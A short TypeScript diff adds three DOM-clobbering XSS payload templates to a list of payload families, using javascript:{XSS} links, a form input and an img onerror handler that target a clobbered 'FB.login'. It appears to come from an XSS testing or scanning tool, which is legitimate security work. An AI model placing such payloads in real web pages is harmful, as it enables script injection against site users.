@@ -359,6 +359,9 @@ const families: Record<string, readonly string[]> = {
     '<a id="defaultView" href="javascript:{XSS}">toque</a>',
     '<img name="__xssFired" src=x onerror={XSS}>',
     '<embed name="open" src="javascript:{XSS}">',
+    '<a id="FB"></a><a id="FB" name="login" href="javascript:{XSS}">toque</a>',
+    '<form id="FB"><input name="login" value="javascript:{XSS}"></form>',
+    '<img name="FB" src=x onerror={XSS}>',
   ],
 };
 
